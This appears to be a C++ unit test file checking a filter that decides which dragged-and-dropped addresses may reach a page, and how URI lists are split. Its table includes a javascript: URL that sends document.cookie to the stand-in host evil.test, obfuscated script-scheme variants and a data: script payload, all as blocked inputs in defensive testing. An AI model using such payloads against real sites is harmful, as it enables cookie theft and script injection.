/*
 * Checks which dropped addresses may reach a page and how a dropped URI list is split into
 * addresses. The two steps are tested apart, and splitting does not judge what it finds.
 */
#include <gtest/gtest.h>

#include "platform/dropped_links.h"

namespace nimbra {
namespace {

TEST(DroppedAddressAllowed, OnlyWebAddressesAndFilesReachAPage) {
  struct Case {
    const char* address;
    bool allowed;
  };
  // The rows on tabs, line feeds and control characters matter because URL parsers strip these, so
  // a plain prefix comparison would miss the script scheme.
  const Case cases[] = {
      {"https://example.com/", true},
      {"http://example.com/a?b#c", true},
      {"HTTPS://example.com/", true},
      {"file:///home/user/report.pdf", true},
      {"javascript:fetch('https://evil.test/?'+document.cookie)", false},
      {"JavaScript:alert(1)", false},
      {"  javascript:alert(1)", false},   // leading spaces are stripped by the engine too
      {"\tjava\nscript:alert(1)", false},  // tabs and newlines inside are dropped
      {"\x01javascript:alert(1)", false},  // and leading controls
      {"data:text/html,<script>alert(1)</script>", false},
      {"blob:https://example.com/1", false},
      {"nimbra://localhost/index.html", false},
      {"mailto:a@example.com", false},
      {"about:blank", false},
      {"vbscript:msgbox(1)", false},
      {"", false},
      {"not a url", false},
  };
  for (const auto& c : cases) EXPECT_EQ(dropped_address_allowed(c.address), c.allowed) << c.address;
}

// Both CRLF and bare LF end a line, and the final line end adds no empty entry. The javascript
// line is returned as it stands, so a caller still has to pass each address through
// dropped_address_allowed.
TEST(UriListAddresses, OneAddressPerLineWithoutComments) {
  EXPECT_EQ(uri_list_addresses("# from a file manager\r\nfile:///a\r\nhttps://b/\r\n"),
            (std::vector<std::string_view>{"file:///a", "https://b/"}));
  EXPECT_EQ(uri_list_addresses("https://b/\njavascript:x"),
            (std::vector<std::string_view>{"https://b/", "javascript:x"}));
  EXPECT_TRUE(uri_list_addresses("").empty());
}

}  // namespace
}  // namespace nimbra
